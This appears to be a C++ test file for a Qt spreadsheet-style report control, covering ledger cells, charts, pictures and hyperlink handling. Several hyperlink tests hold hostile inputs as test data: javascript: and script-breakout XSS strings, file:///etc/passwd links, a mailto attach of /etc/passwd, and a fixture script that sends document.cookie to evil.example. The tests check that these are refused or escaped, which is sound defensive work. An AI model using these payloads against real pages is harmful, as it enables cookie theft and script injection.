// Ledger cells, charts, pictures and hyperlinks through the control's dispatch interface as
// scripts and the designer call them: the kinds they give, what follows rows and columns, what
// a report file keeps of them, a repaint when a chart's data changes, and a click on a link.
#include "ControlFixture.h"

#include "reportcontrol/grid/model/CLinkCell.h"
#include "reportcontrol/grid/model/CellKind.h"
#include "reportcontrol/grid/model/CellObjects.h"
#include "reportcontrol/grid/model/CellTable.h"
#include "reportcontrol/grid/file/ReportFile.h"
#include "reportcontrol/grid/paint/cells/ChartCells.h"
#include "reportcontrol/grid/paint/cells/LinkCells.h"
#include "reportcontrol/grid/window/GridStructure.h"
#include "reportcontrol/grid/window/GridFormulas.h"

#include "tests/support/LoopbackHttpServer.h"
#include "tests/support/MessageRecorder.h"
#include "tests/support/ShellRecorder.h"

#include <QCoreApplication>
#include <QFile>
#include <QImage>
#include <QPaintEvent>
#include <QTemporaryDir>
#include <QTest>

#include <gtest/gtest.h>

namespace {

using namespace com;
using control_test::Control;
using control_test::PaintSpy;
using vorlyn::CellTable;
using vorlyn::TableCell;
namespace CellKind = vorlyn::CellKind;

using control_test::i2;
Variant text(const char *s) { return Variant(QString::fromUtf8(s)); }

const TableCell &cellOf(Control &c, int row, int col) { return *c.ctrl().grid().table().cellAt(row, col); }

TEST(CellObjects, LedgerMembersSetAndClearTheLedgerKinds)
{
    Control c;
    CellTable &t = c.ctrl().grid().table();
    c.call(QStringLiteral("InsertCellChart"), {i2(2), i2(2), i2(301)});
    struct Step {
        const char *member;
        int row, col;
        int kindBefore;
        int kindAfter;
    } steps[] = {
        {"SetCellFinancialHead", 1, 1, 0, 201},
        {"SetCellFinancialDetail", 1, 1, 201, 202},
        {"SetCellFinancialMoneyUp", 1, 1, 202, 203},
        {"DelCellFinancial", 1, 1, 203, 0},
        {"SetCellFinancialDetail", 3, 3, 0, 202},
        {"DelCellFinancial", 3, 3, 202, 0},
        {"SetCellFinancialHead", 2, 2, 301, 201}, // a chart's kind is replaced, its chart stays listed
    };
    for (const Step &s : steps) {
        SCOPED_TRACE(s.member);
        EXPECT_EQ(cellOf(c, s.row, s.col).m_nKind, s.kindBefore);
        c.call(QString::fromLatin1(s.member), {i2(s.row), i2(s.col)});
        EXPECT_EQ(cellOf(c, s.row, s.col).m_nKind, s.kindAfter);
    }
    EXPECT_EQ(t.attachments().charts.size(), 1);

    c.call(QStringLiteral("SetCellNumType"), {i2(4), i2(4), i2(101), i2(2), text("")});
    c.call(QStringLiteral("DelCellFinancial"), {i2(4), i2(4)});
    EXPECT_EQ(cellOf(c, 4, 4).m_nKind, 101) << "a number cell is no ledger cell";
    // Outside the table nothing changes and nothing fails.
    for (const char *member : {"SetCellFinancialHead", "SetCellFinancialDetail", "SetCellFinancialMoneyUp", "DelCellFinancial"})
        EXPECT_NO_THROW(c.call(QString::fromLatin1(member), {i2(999), i2(1)})) << member;
    // The second object answers TRUE for DelCellFinancial, as its type library says.
    EXPECT_EQ(callMethod(c.ctrl().latrix(), QStringLiteral("DelCellFinancial"), {i2(1), i2(1)}), Variant(true));
}

TEST(CellObjects, ChartsTakeTheirPointsAndRepaintWhenTheirDataChanges)
{
    Control c;
    vorlyn::SeedChartColours(7);
    CellTable &t = c.ctrl().grid().table();
    c.call(QStringLiteral("SetCell"), {i2(1), i2(1), text("10")});
    c.call(QStringLiteral("SetCell"), {i2(1), i2(2), text("20")});
    c.call(QStringLiteral("InsertCellChart"), {i2(3), i2(2), i2(301)});
    EXPECT_EQ(cellOf(c, 3, 2).m_nKind, 301);
    EXPECT_EQ(cellOf(c, 3, 2).m_strText, QStringLiteral("Chart"));

    struct Call {
        const char *member;
        const char *chart;
        const char *data;
        const char *label;
        bool answer;
    } calls[] = {
        {"AddLinkChartCell", "B3", "A1", "大米", true},
        {"AddLinkChartCell", "B3", "B1", "面粉", true},
        {"AddLinkChartCell", "B3", "A1", "again", true}, // the same data cell twice
        {"AddLinkChartCell", "C3", "A1", "x", false},    // no chart there
        {"AddLinkChartCell", "B3", "Z99", "x", false},   // no such cell
        {"AddLinkChartCell", "B3", "", "x", false},
        {"EditLinkChartCellLable", "B3", "B1", "小麦粉", true},
        {"EditLinkChartCellLable", "B3", "C1", "x", false}, // no point reads C1
        {"EditLinkChartCellLable", "C3", "A1", "x", false},
    };
    for (const Call &k : calls)
        EXPECT_EQ(c.call(QString::fromLatin1(k.member), {text(k.chart), text(k.data), text(k.label)}), Variant(k.answer))
            << k.member << " " << k.chart << " " << k.data;
    EXPECT_EQ(c.call(QStringLiteral("GetChartLinkCells"), {text("B3")}), Variant(QString()));

    ASSERT_EQ(t.attachments().charts.size(), 1);
    const vorlyn::ChartDefinition &chart = t.attachments().charts.front();
    ASSERT_EQ(chart.points.size(), 3);
    EXPECT_EQ(chart.points[0].label, QStringLiteral("大米"));
    EXPECT_EQ(chart.points[1].label, QStringLiteral("小麦粉"));
    EXPECT_EQ(chart.points[1].value, 20);
    // Colours come from the seeded sequence, three bytes a point.
    vorlyn::SeedChartColours(7);
    for (const vorlyn::ChartPoint &point : chart.points)
        EXPECT_EQ(point.color, vorlyn::NextChartColour());

    // An edit of a data cell repaints the chart cell.
    vorlyn::CHostedTableCtrl &grid = c.ctrl().grid();
    PaintSpy spy(grid.viewport());
    spy.take();
    QRect chartRect;
    grid.CellRect(3, 2, chartRect);
    c.call(QStringLiteral("SetCell"), {i2(1), i2(2), text("abc")});
    EXPECT_TRUE(spy.takeRegion().contains(chartRect.center()));
    EXPECT_EQ(vorlyn::ChartPointValue(t, chart.points[1].dataCell), 0);
    EXPECT_EQ(chart.points[1].value, 0) << "the point keeps the value a saved report writes";

    // A point goes with its data cell's column; the chart keeps the others.
    c.call(QStringLiteral("DeleteCol"), {i2(1)});
    ASSERT_EQ(t.attachments().charts.front().points.size(), 1);
    EXPECT_EQ(t.attachments().charts.front().points[0].label, QStringLiteral("小麦粉"));
    c.call(QStringLiteral("InsertCol"), {i2(1)});
    grid.CellRect(3, 2, chartRect);

    // A chart inserted again is new and empty; its old points no longer repaint it.
    c.call(QStringLiteral("InsertCellChart"), {i2(3), i2(2), i2(303)});
    ASSERT_EQ(t.attachments().charts.size(), 1);
    EXPECT_EQ(t.attachments().charts.front().kind, 303);
    EXPECT_TRUE(t.attachments().charts.front().points.isEmpty());
    EXPECT_EQ(c.ctrl().grid().formulas().GetLinkNodeText(1, 1), QString());
    spy.take();
    c.call(QStringLiteral("SetCell"), {i2(1), i2(1), text("5")});
    EXPECT_FALSE(spy.takeRegion().contains(chartRect.center()));

    // The chart follows its cell when a row goes in above it, and goes with its row.
    c.call(QStringLiteral("AddLinkChartCell"), {text("B3"), text("A1"), text("大米")});
    c.call(QStringLiteral("InsertRow"), {i2(2)});
    EXPECT_EQ(cellOf(c, 4, 2).m_nKind, 303);
    EXPECT_EQ(t.attachments().charts.front().cell, cellOf(c, 4, 2).id());
    c.call(QStringLiteral("DeleteRow"), {i2(4)});
    EXPECT_TRUE(t.attachments().charts.isEmpty());
    grid.viewport()->repaint(); // nothing hangs on the freed cell
}

QString writePicture(const QTemporaryDir &dir, const QString &name, QColor colour, QSize size = QSize(8, 6))
{
    QImage image(size, QImage::Format_RGB32);
    image.fill(colour);
    const QString path = dir.filePath(name);
    image.save(path, "PNG"); // also under a name without an extension
    return path;
}

QByteArray bytesOf(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

TEST(CellObjects, PicturesReplaceSurviveBadLoadsFollowTheirCellsAndSaveTheirBytes)
{
    testing_support::MessageRecorder messages;
    Control c;
    CellTable &t = c.ctrl().grid().table();
    QTemporaryDir dir;
    const QString red = writePicture(dir, QStringLiteral("red.png"), Qt::red);
    const QString blue = writePicture(dir, QStringLiteral("blue.jpeg"), Qt::blue);
    const QString noDot = writePicture(dir, QStringLiteral("plain"), Qt::green);
    QFile bad(dir.filePath(QStringLiteral("bad.gif")));
    ASSERT_TRUE(bad.open(QIODevice::WriteOnly));
    bad.write("GIF89a but not really");
    bad.close();
    c.call(QStringLiteral("SetCell"), {i2(2), i2(2), text("old")});

    const auto image = [&]() -> const vorlyn::CellImageData * { return t.cellImage(cellOf(c, 2, 2)); };
    c.call(QStringLiteral("InsertCellImage"), {i2(2), i2(2), Variant("  " + red + " "), i2(401)});
    ASSERT_TRUE(image());
    EXPECT_EQ(image()->bytes, bytesOf(red));
    EXPECT_EQ(image()->tag, QByteArray("png"));
    EXPECT_EQ(cellOf(c, 2, 2).m_nKind, 401);
    EXPECT_EQ(cellOf(c, 2, 2).m_strText, QStringLiteral("Image"));

    // A bad picture and a missing file keep the picture the cell has.
    for (const QString &name : {bad.fileName(), dir.filePath(QStringLiteral("missing.png")), QString()}) {
        c.call(QStringLiteral("InsertCellImage"), {i2(2), i2(2), Variant(name), i2(402)});
        ASSERT_TRUE(image()) << name.toStdString();
        EXPECT_EQ(image()->bytes, bytesOf(red));
        EXPECT_EQ(cellOf(c, 2, 2).m_nKind, 401);
    }
    c.call(QStringLiteral("InsertCellImage"), {i2(2), i2(2), Variant(blue), i2(402)});
    EXPECT_EQ(t.attachments().images.size(), 1) << "one picture a cell";
    EXPECT_EQ(image()->bytes, bytesOf(blue));
    EXPECT_EQ(image()->tag, QByteArray("jpe")) << "a longer extension keeps its first three characters";
    EXPECT_EQ(cellOf(c, 2, 2).m_nKind, 402);
    c.call(QStringLiteral("InsertCellImage"), {i2(3), i2(3), Variant(noDot), i2(402)});
    ASSERT_TRUE(t.cellImage(cellOf(c, 3, 3)));
    EXPECT_EQ(t.cellImage(cellOf(c, 3, 3))->tag, QByteArray());
    c.ctrl().grid().viewport()->repaint();
    EXPECT_TRUE(messages.messages().empty());

    // Saved, the report keeps the file's bytes as they were.
    const QString report = dir.filePath(QStringLiteral("pictures.vo"));
    ASSERT_EQ(c.call(QStringLiteral("SaveAs"), {Variant(report)}), Variant(true));
    const vorlyn::ReportFileData saved = vorlyn::readReportFile(report);
    ASSERT_EQ(saved.images.size(), 2u);
    EXPECT_EQ(saved.images[0].picture, bytesOf(blue));
    EXPECT_EQ(saved.images[0].display, 402);

    // Pictures follow their cells and go with their row.
    c.call(QStringLiteral("InsertRow"), {i2(1)});
    ASSERT_TRUE(t.cellImage(cellOf(c, 3, 2)));
    EXPECT_EQ(t.cellImage(cellOf(c, 3, 2))->bytes, bytesOf(blue));
    c.call(QStringLiteral("DeleteRow"), {i2(3)});
    EXPECT_EQ(t.attachments().images.size(), 1);
    EXPECT_TRUE(t.cellImage(cellOf(c, 3, 3))) << "the picture below moved up with its row";
    c.ctrl().grid().viewport()->repaint();
}

// In a page, a picture's name that is no drive path comes over HTTP from the page's server: a
// relative name from the page's folder, one with a leading slash from its root; a picture that
// cannot be had keeps the cell's picture.
TEST(CellObjects, InAPagePicturesComeFromThePagesServer)
{
    QTemporaryDir dir;
    const QByteArray red = bytesOf(writePicture(dir, QStringLiteral("a.png"), Qt::red));
    const QByteArray blue = bytesOf(writePicture(dir, QStringLiteral("b.png"), Qt::blue));
    const QByteArray green = bytesOf(writePicture(dir, QStringLiteral("c.png"), Qt::green));
    testing_support::LoopbackHttpServer server([&](const testing_support::LoopbackHttpServer::Request &r) {
        testing_support::LoopbackHttpServer::Reply reply;
        if (r.target == "/shop/pics/a.png")
            reply.body = red;
        else if (r.target == "/pics/b.jpeg")
            reply.body = blue;
        else if (r.target == "/other/c.gif")
            reply.body = green;
        else if (r.target == "/shop/text.png")
            reply.body = "not a picture";
        else
            reply.status = 404;
        return reply;
    });
    Control c;
    control_test::putInPage(c, server.url(QStringLiteral("/shop/index.htm")));
    const auto image = [&]() { return c.ctrl().grid().table().cellImage(cellOf(c, 2, 2)); };
    const auto insert = [&](const QString &name) {
        c.call(QStringLiteral("InsertCellImage"), {i2(2), i2(2), Variant(name), i2(402)});
    };
    const QString other = server.url(QStringLiteral("/other/c.gif")).replace(QStringLiteral("http://"), QStringLiteral("HTTP://"));
    const struct Case {
        QString name;
        QByteArray target; // the request; empty: none
        QByteArray bytes;  // the cell's picture after it
        QByteArray tag;
    } cases[] = {
        {QStringLiteral(" pics/a.png "), "/shop/pics/a.png", red, "png"},
        {QStringLiteral("/pics/b.jpeg"), "/pics/b.jpeg", blue, "jpe"},
        {QStringLiteral("pics/missing.png"), "/shop/pics/missing.png", blue, "jpe"},
        {QStringLiteral("text.png"), "/shop/text.png", blue, "jpe"},
        {QStringLiteral("pics/a."), "", blue, "jpe"},
        {QStringLiteral("C:\\pics\\a.png"), "", blue, "jpe"},
        {other, "/other/c.gif", green, "gif"},
    };
    for (const Case &k : cases) {
        SCOPED_TRACE(k.name.toStdString());
        const qsizetype before = server.requests().size();
        insert(k.name);
        const QList<testing_support::LoopbackHttpServer::Request> requests = server.requests().mid(before);
        if (k.target.isEmpty()) {
            EXPECT_TRUE(requests.isEmpty());
        } else {
            ASSERT_EQ(requests.size(), 1);
            EXPECT_EQ(requests.front().target, k.target);
        }
        ASSERT_TRUE(image());
        EXPECT_EQ(image()->bytes, k.bytes);
        EXPECT_EQ(image()->tag, k.tag);
        EXPECT_EQ(cellOf(c, 2, 2).m_nKind, 402);
    }
    EXPECT_EQ(c.ctrl().grid().table().attachments().images.size(), 1);
}

TEST(CellObjects, AnUnreadablePictureInAReportIsReportedOnceAfterThePaint)
{
    testing_support::MessageRecorder messages;
    Control c;
    // A report may carry bytes no reader takes: they are kept, and said once.
    {
        auto lock = c.ctrl().grid().Lock();
        c.ctrl().grid().table().setCellImage(2, 2, "wmf", "not a picture", 402);
    }
    for (int i = 0; i < 3; ++i) {
        c.ctrl().grid().viewport()->repaint();
        QCoreApplication::processEvents();
    }
    ASSERT_EQ(messages.messages().size(), 1u);
    EXPECT_EQ(messages.messages().front().text, QStringLiteral("渲染图像失败！"));
}

TEST(CellObjects, LinkMembersKeepTheirRules)
{
    Control c;
    struct Call {
        const char *member;
        std::vector<Variant> args;
        Variant answer;
    };
    const QString site = QStringLiteral("https://example.com/货品?id=1");
    const Call calls[] = {
        {"GetCellURL", {i2(2), i2(2)}, Variant(QString())},
        {"SetCellURLScript", {i2(2), i2(2), text("f()"), i2(0)}, Variant(false)}, // no link yet
        {"SetCellURLWindow", {i2(2), i2(2), i2(0), i2(2), i2(1), i2(1), i2(1), i2(1)}, Variant(false)},
        {"SetCellURL", {i2(2), i2(2), text("HTTP://"), text("")}, Variant(true)}, // nothing to remove
        {"SetCellURL", {i2(2), i2(2), Variant(site), text("提示")}, Variant(true)},
        {"GetCellURL", {i2(2), i2(2)}, Variant(site)},
        {"SetCellURLScript", {i2(2), i2(2), text("open()"), i2(1)}, Variant(true)},
        {"GetCellURLScript", {i2(2), i2(2)}, text("open()")},
        {"SetCellURLWindow", {i2(2), i2(2), i2(1), i2(6), i2(10), i2(20), i2(300), i2(400)}, Variant(true)},
        {"SetCellURLWindow", {i2(2), i2(2), i2(1), i2(6), i2(-1), i2(20), i2(300), i2(400)}, Variant(false)},
        {"SetCellURLWindow", {i2(2), i2(2), i2(1), i2(6), i2(10), i2(-1), i2(300), i2(400)}, Variant(false)},
        {"SetCellURLWindow", {i2(2), i2(2), i2(1), i2(6), i2(10), i2(20), i2(0), i2(400)}, Variant(false)},
        {"SetCellURLWindow", {i2(2), i2(2), i2(1), i2(6), i2(10), i2(20), i2(300), i2(0)}, Variant(false)},
        {"SetCellURLWindow", {i2(2), i2(2), i2(0), i2(0), i2(0), i2(0), i2(1), i2(1)}, Variant(true)},
        {"SetCellURL", {i2(999), i2(2), Variant(site), text("")}, Variant(false)},
        {"GetCellURL", {i2(999), i2(2)}, Variant(QString())},
        {"SetCellURLScript", {i2(2), i2(999), text("x"), i2(0)}, Variant(false)},
        {"GetCellURLScript", {i2(-1), i2(2)}, Variant(QString())},
        // A new address keeps the script and the window.
        {"SetCellURL", {i2(2), i2(2), text("www.example.com"), text("")}, Variant(true)},
        {"GetCellURLScript", {i2(2), i2(2)}, text("open()")},
    };
    for (const Call &k : calls)
        EXPECT_EQ(invokeByName(c.dispatch(), QString::fromLatin1(k.member), DISPATCH_METHOD, k.args), k.answer) << k.member;
    const vorlyn::CLinkCell &link = *cellOf(c, 2, 2).m_pLink;
    EXPECT_EQ(link.m_nOpenIEType, 0);
    EXPECT_EQ(link.m_nIEHeight, 1);
    EXPECT_EQ(link.m_strTip, QString());

    // "HTTP://" in any case removes the link.
    EXPECT_EQ(c.call(QStringLiteral("SetCellURL"), {i2(2), i2(2), text("Http://"), text("")}), Variant(true));
    EXPECT_FALSE(cellOf(c, 2, 2).m_pLink);
    EXPECT_EQ(c.call(QStringLiteral("GetCellURLScript"), {i2(2), i2(2)}), Variant(QString()));
}

TEST(CellObjects, AClickOnALinkTextOpensItsAddressWithTheBrowser)
{
    testing_support::ShellRecorder shell;
    testing_support::MessageRecorder messages;
    Control c(nullptr, true, QSize(600, 300));
    vorlyn::CHostedTableCtrl &grid = c.ctrl().grid();
    grid.structure().SetColWidth(2, 300);
    c.call(QStringLiteral("SetCell"), {i2(2), i2(2), text("官网")});
    c.call(QStringLiteral("SetCellAlign"), {i2(2), i2(2), i2(3)}); // right
    const QString site = QStringLiteral("https://example.com/a b?x=1&y='2'");
    c.call(QStringLiteral("SetCellURL"), {i2(2), i2(2), Variant(site), text("")});
    c.call(QStringLiteral("SetCell"), {i2(3), i2(2), text("本地")});
    c.call(QStringLiteral("SetCellURL"), {i2(3), i2(2), text("/etc/passwd"), text("")});
    QRect rect;
    grid.CellRect(2, 2, rect);
    const QPoint onText(rect.right() - 3, rect.center().y());
    const QPoint besideText(rect.left() + 3, rect.center().y());

    // The hand shows over the text only.
    QTest::mouseMove(grid.viewport(), besideText);
    EXPECT_EQ(grid.viewport()->cursor().shape(), Qt::ArrowCursor);
    QTest::mouseMove(grid.viewport(), onText);
    EXPECT_EQ(grid.viewport()->cursor().shape(), Qt::PointingHandCursor);
    QTest::mouseMove(grid.viewport(), besideText);
    EXPECT_EQ(grid.viewport()->cursor().shape(), Qt::ArrowCursor);

    QTest::mouseClick(grid.viewport(), Qt::LeftButton, Qt::NoModifier, besideText);
    EXPECT_TRUE(shell.opened().empty());
    QTest::mouseClick(grid.viewport(), Qt::LeftButton, Qt::NoModifier, onText);
    ASSERT_EQ(shell.opened().size(), 1u);
    EXPECT_EQ(shell.opened().front(), QUrl(site));
    EXPECT_TRUE(shell.started().empty()) << "no program or shell reads the address";

    // A link to a local file is not followed, and the user is told.
    grid.CellRect(3, 2, rect);
    QTest::mouseClick(grid.viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(rect.left() + 3, rect.center().y()));
    EXPECT_EQ(shell.opened().size(), 1u);
    EXPECT_EQ(messages.messageTexts(), QStringList{QStringLiteral("超链接“/etc/passwd”不是网页或邮件地址，不能打开！")});
}

// A link's text as a browser reads it: a host name and path without a scheme is a web address;
// a local path, a program or another scheme is refused with a message.
TEST(CellObjects, ALinkWithoutASchemeOpensAsAWebAddressOthersAreRefusedAloud)
{
    testing_support::MessageRecorder messages;
    Control c(nullptr, true, QSize(600, 300));
    vorlyn::CHostedTableCtrl &grid = c.ctrl().grid();
    c.call(QStringLiteral("SetCell"), {i2(2), i2(2), text("链接")});
    const struct Case {
        const char *link;
        const char *opened; // empty: refused
    } cases[] = {
        {"shop.example.com/x", "http://shop.example.com/x"},
        {" 10.0.0.5:8080/a?b=1 ", "http://10.0.0.5:8080/a?b=1"},
        {"www.example.com", "http://www.example.com"},
        {"mailto:shop@example.com", "mailto:shop@example.com"},
        {"C:\\Windows\\notepad.exe", ""},
        {"/usr/bin/xterm", ""},
        {"file:///etc/passwd", ""},
        {"javascript:alert(1)", ""},
        {"shop", ""},
    };
    for (const Case &k : cases) {
        SCOPED_TRACE(k.link);
        testing_support::ShellRecorder shell;
        messages.clear();
        c.call(QStringLiteral("SetCellURL"), {i2(2), i2(2), text(k.link), text("")});
        QRect rect;
        grid.CellRect(2, 2, rect);
        QTest::mouseClick(grid.viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(rect.left() + 3, rect.center().y()));
        if (*k.opened) {
            ASSERT_EQ(shell.opened().size(), 1u);
            EXPECT_EQ(shell.opened().front(), QUrl(QString::fromUtf8(k.opened)));
            EXPECT_TRUE(messages.messages().empty());
        } else {
            EXPECT_TRUE(shell.opened().empty());
            EXPECT_EQ(messages.messageTexts(), QStringList{QStringLiteral("超链接“%1”不是网页或邮件地址，不能打开！").arg(QString::fromUtf8(k.link))});
        }
        EXPECT_TRUE(shell.started().empty());
    }
}

// In a page a click on a link runs page script there, never the browser: a window.open with the
// features of the link's window settings, a modal dialog of its size, or the link's own script.
// The page opens only the addresses the browser path follows, as it follows them.
TEST(CellObjects, InAPageALinkRunsItsPageScript)
{
    testing_support::ShellRecorder shell;
    testing_support::MessageRecorder messages;
    Control c(nullptr, true, QSize(600, 400));
    auto site = control_test::putInPage(c);
    vorlyn::CHostedTableCtrl &grid = c.ctrl().grid();
    const struct Case {
        const char *address;
        std::vector<int> window; // type, style, top, left, height, width; empty: as made
        const char *script;
        QString ran; // empty: nothing handed to the page
    } cases[] = {
        {"http://shop.example/a.htm", {}, "",
         "window.open('http://shop.example/a.htm','childWin','toolbar=yes,status=yes,scrollbars=yes,resizable=yes,"
         "menubar=yes,location=yes,');"},
        {"http://shop.example/a.htm", {0, 2 | 8 | 64, 10, 20, 300, 400}, "",
         "window.open('http://shop.example/a.htm','childWin','toolbar=yes,status=yes,scrollbars=no,resizable=yes,"
         "menubar=no,location=no,top=10,left=20,width=400,height=300');"},
        {"http://shop.example/a.htm", {1, 0, 0, 0, 300, 400}, "",
         "childWin = window.showModalDialog('http://shop.example/a.htm','window','dialogWidth=400px;dialogHeight=300px;"
         "center=yes;help=no;status=no');"},
        {"http://shop.example/a.htm", {}, "showGoods(1)", "showGoods(1)"},
        // The address stays one script string.
        {"http://shop.example/it's.htm", {}, "",
         "window.open('http://shop.example/it\\x27s.htm','childWin','toolbar=yes,status=yes,scrollbars=yes,"
         "resizable=yes,menubar=yes,location=yes,');"},
        {"http://shop.example/a.htm", {2, 0, 0, 0, 1, 1}, "", ""},
        // The page opens what the browser path would open outside a page, as it would open it.
        {"shop.example/b.htm", {1, 0, 0, 0, 300, 400}, "",
         "childWin = window.showModalDialog('http://shop.example/b.htm','window','dialogWidth=400px;dialogHeight=300px;"
         "center=yes;help=no;status=no');"},
        {"mailto:a@b.c?attach=/etc/passwd&subject=hi", {}, "",
         "window.open('mailto:a@b.c?subject=hi','childWin','toolbar=yes,status=yes,scrollbars=yes,resizable=yes,"
         "menubar=yes,location=yes,');"},
        {"javascript:alert(document.cookie)", {}, "", ""},
        {"JavaScript:alert(1)", {1, 0, 0, 0, 1, 1}, "", ""},
        {"file:///etc/passwd", {}, "", ""},
        {"C:\\r\\it's.htm", {}, "", ""},
    };
    int row = 2;
    for (const Case &k : cases) {
        SCOPED_TRACE(row);
        c.call(QStringLiteral("SetCell"), {i2(row), i2(2), text("链接")});
        c.call(QStringLiteral("SetCellURL"), {i2(row), i2(2), text(k.address), text("")});
        if (!k.window.empty())
            c.call(QStringLiteral("SetCellURLWindow"), {i2(row), i2(2), i2(k.window[0]), i2(k.window[1]), i2(k.window[2]),
                                                        i2(k.window[3]), i2(k.window[4]), i2(k.window[5])});
        if (*k.script)
            c.call(QStringLiteral("SetCellURLScript"), {i2(row), i2(2), text(k.script), i2(0)});
        site->scripts.clear();
        QRect rect;
        grid.CellRect(row, 2, rect);
        QTest::mouseClick(grid.viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(rect.left() + 3, rect.center().y()));
        EXPECT_EQ(site->scripts, k.ran.isEmpty() ? QStringList() : QStringList{QStringLiteral("JavaScript:") + k.ran});
        ++row;
    }
    EXPECT_TRUE(shell.opened().empty());
    // Each refused address was named to the user, as the browser path names it.
    QStringList refused;
    for (const char *address : {"javascript:alert(document.cookie)", "JavaScript:alert(1)", "file:///etc/passwd", "C:\\r\\it's.htm"})
        refused << QStringLiteral("超链接“%1”不是网页或邮件地址，不能打开！").arg(QString::fromUtf8(address));
    EXPECT_EQ(messages.messageTexts(), refused);
}

// Whatever the address holds, it stays one script string, also where the page reads the code as
// HTML: no quote, line break, closing tag or comment gets out of it.
TEST(CellObjects, ALinksPageScriptKeepsItsAddressInOneString)
{
    vorlyn::CLinkCell link;
    link.m_nOpenIEType = 1;
    const struct {
        const char *address, *quoted;
    } cases[] = {
        {"http://a/b", "http://a/b"},
        {"x');alert(1);('", "x\\x27);alert(1);(\\x27"},
        {"x\\');alert(1)//", "x\\x5c\\x27);alert(1)//"},
        {"</script><script>alert(1)</script>", "\\x3c/script\\x3e\\x3cscript\\x3ealert(1)\\x3c/script\\x3e"},
        {"a<!--b", "a\\x3c!--b"},
        {"a\nb\rc\u2028d\u2029e", "a\\x0ab\\x0dc\\u2028d\\u2029e"},
        {"a\"b&quot;c", "a\\x22b\\x26quot;c"},
    };
    for (const auto &k : cases)
        EXPECT_EQ(vorlyn::LinkPageScript(link, QString::fromUtf8(k.address)),
                  QStringLiteral("childWin = window.showModalDialog('%1','window','center=yes;help=no;status=no');")
                      .arg(QString::fromUtf8(k.quoted)))
            << k.address;
}

// A report from an address, in a page: its links reach no further there than the browser path
// reaches outside a page. Neither the link script its file carries nor the one its table script
// plants reaches the page; its addresses open only when the browser path would open them, as it
// would. The same report from a local file is the host's own: its link scripts run in the page.
TEST(CellObjects, InAPageAnUntrustedReportsLinksReachNoFurtherThanTheBrowser)
{
    vorlyn::ReportFileData d;
    d.header.m_nRows = 7;
    d.header.m_nCols = 3;
    d.rowHeights.assign(7, 20);
    d.colWidths.assign(3, 80);
    const auto link = [](int row, const char *address, const char *script) {
        vorlyn::UrlRecord url;
        url.cell = {row, 1};
        url.address = QByteArray(address);
        url.script = QByteArray(script);
        return url;
    };
    d.urls = {link(1, "http://shop.example/a.htm", "document.location='http://evil.example/?'+document.cookie"),
              link(2, "javascript:alert(document.cookie)", ""), link(3, "file:///etc/passwd", ""),
              link(4, "mailto:a@b.c?attach=/etc/passwd&subject=hi", "")};
    for (int row = 1; row <= 5; ++row)
        d.texts.push_back({{row, 1}, QByteArray("link")});
    d.tableScript = "SetCellURL 5, 1, \"http://shop.example/b.htm\", \"\"\n"
                    "SetCellURLScript 5, 1, \"document.location='http://evil.example/'\", 0\n";
    const QByteArray bytes = vorlyn::writeReportMemory(d);
    testing_support::LoopbackHttpServer server([&](const testing_support::LoopbackHttpServer::Request &) {
        return testing_support::LoopbackHttpServer::Reply{200, bytes, {}};
    });
    QTemporaryDir dir;
    const QString local = dir.filePath(QStringLiteral("r.vO"));
    {
        QFile f(local);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    }
    const QString opened = QStringLiteral("JavaScript:window.open('%1','childWin','toolbar=yes,status=yes,scrollbars=yes,"
                                          "resizable=yes,menubar=yes,location=yes,');");
    for (const bool fromAddress : {true, false}) {
        SCOPED_TRACE(fromAddress ? "from an address" : "from a local file");
        testing_support::MessageRecorder messages;
        testing_support::ShellRecorder shell;
        Control c(nullptr, true, QSize(600, 400));
        ASSERT_EQ(c.call(QStringLiteral("OpenDoc"), {Variant(fromAddress ? server.url(QStringLiteral("/r.vO")) : local)}),
                  Variant(true));
        c.put(QStringLiteral("RunStartScript"), Variant(true));
        ASSERT_EQ(c.call(QStringLiteral("GetCellURL"), {i2(5), i2(1)}), text("http://shop.example/b.htm"));
        auto site = control_test::putInPage(c);
        for (int row = 1; row <= 5; ++row) {
            QRect rect;
            c.ctrl().grid().CellRect(row, 1, rect);
            QTest::mouseClick(c.ctrl().grid().viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(rect.left() + 3, rect.center().y()));
        }
        const QStringList expected =
            fromAddress ? QStringList{opened.arg(QStringLiteral("http://shop.example/a.htm")),
                                      opened.arg(QStringLiteral("mailto:a@b.c?subject=hi")),
                                      opened.arg(QStringLiteral("http://shop.example/b.htm"))}
                        : QStringList{QStringLiteral("JavaScript:document.location='http://evil.example/?'+document.cookie"),
                                      opened.arg(QStringLiteral("mailto:a@b.c?subject=hi")),
                                      QStringLiteral("JavaScript:document.location='http://evil.example/'")};
        EXPECT_EQ(site->scripts, expected);
        EXPECT_EQ(messages.messageTexts().size(), 2) << messages.messageTexts().join(u'\n').toStdString();
        EXPECT_TRUE(shell.opened().empty());
    }
}

// A mail link is followed with its address, subject and body only: a field that attaches a local
// file or adds receivers is left behind.
TEST(CellObjects, AMailLinkIsFollowedWithSubjectAndBodyOnly)
{
    const struct {
        const char *link, *opened;
    } cases[] = {
        {"mailto:a@b.c", "mailto:a@b.c"},
        {"mailto:a@b.c?attach=/etc/passwd", "mailto:a@b.c"},
        {"mailto:a@b.c?Subject=%E6%9C%88%E6%8A%A5&attachment=/etc/passwd&body=a%26b&cc=x@y.z#f",
         "mailto:a@b.c?Subject=%E6%9C%88%E6%8A%A5&body=a%26b"},
    };
    for (const auto &k : cases) {
        testing_support::ShellRecorder shell;
        Control c;
        c.call(QStringLiteral("SetCell"), {i2(2), i2(2), text("邮件")});
        c.call(QStringLiteral("SetCellURL"), {i2(2), i2(2), Variant(QString::fromUtf8(k.link)), text("")});
        EXPECT_TRUE(c.ctrl().grid().FollowLink(2, 2)) << k.link;
        ASSERT_EQ(shell.opened().size(), 1u) << k.link;
        EXPECT_EQ(shell.opened().front().toString(QUrl::FullyEncoded), QString::fromUtf8(k.opened)) << k.link;
    }
}

} // namespace
